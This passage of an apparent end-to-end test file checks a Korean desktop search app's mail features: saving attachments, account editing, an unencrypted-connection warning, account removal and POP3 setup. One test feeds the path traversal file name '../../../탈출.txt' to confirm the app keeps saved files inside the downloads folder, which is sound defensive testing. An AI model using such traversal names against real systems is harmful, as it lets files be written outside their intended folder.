      .toEqual([true, 0, '_.._밖으로 나간 파일'.length]);
    await page.waitForFunction((where) => (document.querySelector('dialog.save .chooser-bar .chooser-path') as HTMLInputElement).value === where, downloads);
    await shot(page, 'save-dialog');
    await page.fill('dialog.save .save-name-field', '../../../탈출.txt');
    await page.click('dialog.save .dialog-buttons .primary');
    const saved = path.join(downloads, '_.._.._탈출.txt');
    await hinted(page, `첨부를 저장했습니다: ${saved}`);
    expect(readFileSync(saved, 'utf8')).toBe('첨부 내용입니다');
    await page.evaluate(() => { (window as any).__hints = []; });

    // The same name again: the core asks, and "바꾸기" replaces it.
    await page.click('dialog.viewer .attachment button >> text=저장');
    await page.waitForSelector('dialog.save[open]');
    await page.waitForSelector('dialog.save .chooser-file');
    expect(await texts(page, 'dialog.save .chooser-file')).toEqual(['_.._.._탈출.txt']);
    await page.click('dialog.save .chooser-file');
    await page.click('dialog.save .dialog-buttons .primary');
    await page.waitForSelector('dialog.question[open]');
    expect(await text(page, 'dialog.question .dialog-message')).toBe('"_.._.._탈출.txt" 파일이 이미 있습니다. 바꿀까요?');
    await page.click('dialog.question button >> text=바꾸기');
    await hinted(page, `첨부를 저장했습니다: ${saved}`);
    expect(readdirSync(downloads)).toEqual(['_.._.._탈출.txt']);
    const everywhere = (dir: string): string[] => readdirSync(dir).flatMap((n) => (statSync(path.join(dir, n)).isDirectory() ? everywhere(path.join(dir, n)) : [n]));
    expect(everywhere(t.dir).filter((n) => n.includes('탈출') || n.includes('밖으로')).sort()).toEqual(['_.._.._탈출.txt', '_.._밖으로 나간 파일.txt']);
    await closeViewer(page);
  });

  it('edits the account with its password kept, asks before a connection without encryption, and removes it with its mail', async () => {
    await page.click('#mail-accounts .mail-account');
    await page.waitForSelector('dialog.account-dialog[open]');
    expect(await page.inputValue('#mail-preset')).toBe('');
    expect([await page.inputValue('#mail-email'), await page.inputValue('#mail-host'), await page.inputValue('#mail-port')]).toEqual(['kim@example.kr', '127.0.0.1', String(dovecot.ports.imaps)]);
    expect(await page.locator('.account-form details.advanced').evaluate((d) => (d as HTMLDetailsElement).open)).toBe(true);
    expect(await page.getAttribute('#mail-password', 'placeholder')).toBe('바꾸지 않으려면 비워 두세요');
    expect(await page.inputValue('#mail-password')).toBe('');
    await page.fill('#mail-name', '회사 메일함');
    // A port the user typed stays when the security changes.
    await page.selectOption('#mail-security', 'none');
    expect(await page.inputValue('#mail-port')).toBe(String(dovecot.ports.imaps));
    await page.click('dialog.account-dialog .primary');
    await page.waitForSelector('dialog.question[open]');
    expect(await text(page, 'dialog.question .dialog-message')).toBe('암호화하지 않고 연결합니다. 비밀번호와 메일이 그대로 전송됩니다. 계속할까요?');
    await page.click('dialog.question button >> text=취소');
    await page.waitForSelector('dialog.question', { state: 'detached' });
    expect(await page.locator('dialog.account-dialog[open]').count()).toBe(1);
    await page.selectOption('#mail-security', 'ssl');
    // The account list answers late, as on a busy computer: the fetch's end arrives first and is named again once the list is in.
    await page.evaluate(() => {
      const d = (window as any).delvara;
      const list = d.mailAccounts;
      (window as any).__restoreAccounts = () => { d.mailAccounts = list; };
      d.mailAccounts = () => new Promise((resolve) => setTimeout(() => resolve(list()), 3000));
    });
    await page.click('dialog.account-dialog .primary');
    await page.waitForSelector('dialog.account-dialog:not([open])', { state: 'attached' });
    // Saved without a password: the stored one still logs in, and the fetch's end names the account as it is now.
    await page.waitForFunction(() => document.querySelector('#mail-accounts .mail-account')?.textContent === '회사 메일함', null, { timeout: 60_000 });
    await page.waitForFunction(() => /통 가져옴$|가져오기 실패/.test(document.getElementById('mail-status')?.textContent ?? ''), null, { timeout: 60_000 });
    expect(await text(page, '#mail-status')).toBe('회사 메일함: 새 메일 0통 가져옴');
    // The mail rows drawn name the account as it is now.
    await page.waitForFunction(() => [...document.querySelectorAll('#results .row-path')].some((p) => p.textContent!.endsWith('회사 메일함 · 받은편지함')), null, { timeout: 30_000 });
    expect((await texts(page, '#results .row-path')).filter((p) => p.includes('회사 메일 ·'))).toEqual([]);
    await shot(page, 'account-renamed');
    await page.evaluate(() => (window as any).__restoreAccounts());
    // A window opened afresh lists the accounts from the start.
    await page.reload();
    await page.waitForSelector('body.ready');
    await watchPage(page);
    await page.waitForFunction(() => document.querySelector('#mail-accounts .mail-account')?.textContent === '회사 메일함', null, { timeout: 5000 });

    await page.click('.tab[data-source=mail]');
    await search(page, '견적', '견적 회신 1');
    await page.click('#mail-accounts .remove');
    await page.waitForSelector('dialog.question[open]');
    expect(await text(page, 'dialog.question .dialog-message')).toBe('"회사 메일함" 계정을 삭제할까요? 이 계정에서 가져온 메일 색인도 지웁니다.');
    await page.click('dialog.question button >> text=확인');
    await page.waitForSelector('#mail-panel .mail-invite');
    expect(await page.locator('#mail-accounts .mail-account').count()).toBe(0);
    expect(await page.locator('#mail-accounts .side-link').isVisible()).toBe(false);
    await page.waitForFunction(() => document.querySelectorAll('#results .row').length === 0 && document.querySelector('#results .empty') !== null);
    expect(await text(page, '#results .empty')).toBe('일치하는 메일이 없습니다. (색인 완료 상태에서 찾은 결과입니다)');
  });

  it('connects a POP3 account from the mail panel, fetches again from the sidebar, and opens its mail fetched over POP3 and on its web-mail page', async () => {
    await page.click('#mail-panel .mail-invite button >> text=POP3로 연결');
    await page.waitForSelector('dialog.account-dialog[open]');
    expect(await page.inputValue('#mail-protocol')).toBe('pop3');
    expect(await text(page, 'label[for=mail-host]')).toBe('POP3 서버');
    expect(await page.inputValue('#mail-port')).toBe('995');
    // A service chosen, then its server changed by hand: the service still gives the web-mail page.
    await page.selectOption('#mail-preset', 'gmail');
    expect(await page.inputValue('#mail-host')).toBe('pop.gmail.com');
    await page.click('.account-form details.advanced summary');
    await page.fill('#mail-email', 'kim@example.kr');
    await page.fill('#mail-user', user.user);
    await page.fill('#mail-password', user.password);
    await page.fill('#mail-host', '127.0.0.1');
    await page.fill('#mail-port', String(dovecot.ports.pop3s));
    await page.check('.account-form .form-check');
    expect(await text(page, '.account-form .form-summary')).toBe(`연결: POP3 127.0.0.1 · 포트 ${dovecot.ports.pop3s} · SSL (고급 설정에서 바꿀 수 있음)`);
    await page.click('dialog.account-dialog .test-button');
    await page.waitForFunction(() => /^[✔✖]/.test(document.querySelector('.account-form .form-result')!.textContent!));
    expect(await text(page, '.account-form .form-result')).toBe('✔ 연결 성공 — 폴더 1개, 받은편지함 메일 4통');
    await page.click('dialog.account-dialog .primary');
    await page.waitForSelector('dialog.account-dialog:not([open])', { state: 'attached' });
    await mailStatusIs(page, 'kim@example.kr: 새 메일 4통 가져옴');
    await page.waitForFunction(() => [...document.querySelectorAll('#mail-panel .mailbox-chip')].map((c) => c.textContent).join('|') === '전체|받은편지함 4');
    expect(await text(page, '#mail-panel .mail-card-line')).toMatch(/^ {2}POP3 · 127\.0\.0\.1 · /);

    // Nothing new on the server: the sidebar's fetch link says so.
    await page.click('#mail-accounts .side-link');
    await mailStatusIs(page, 'kim@example.kr: 새 메일 0통 가져옴');

    await search(page, '사무용 의자', '견적 요청');
    await page.locator('#results .row', { hasText: '견적 요청' }).locator('.row-main').click();
    await ready(page);
    await page.waitForSelector('dialog.viewer .attachments');
    expect(await text(page, 'dialog.viewer .viewer-title')).toBe('견적 요청 — 사무용 의자');
    expect(await texts(page, 'dialog.viewer .attachment-name')).toEqual(['발주서.docx', '단가표.pdf']);
    await hinted(page, '메일을 열었습니다: 견적 요청 — 사무용 의자');
    await page.click('dialog.viewer button >> text=웹메일에서 열기');
    await until(() => opened().includes('https://mail.google.com/mail/u/0/#search/rfc822msgid%3Aquote-1%40hanbit.example'), 45_000, 'the mail opened in Gmail');
    await closeViewer(page);
  });
});
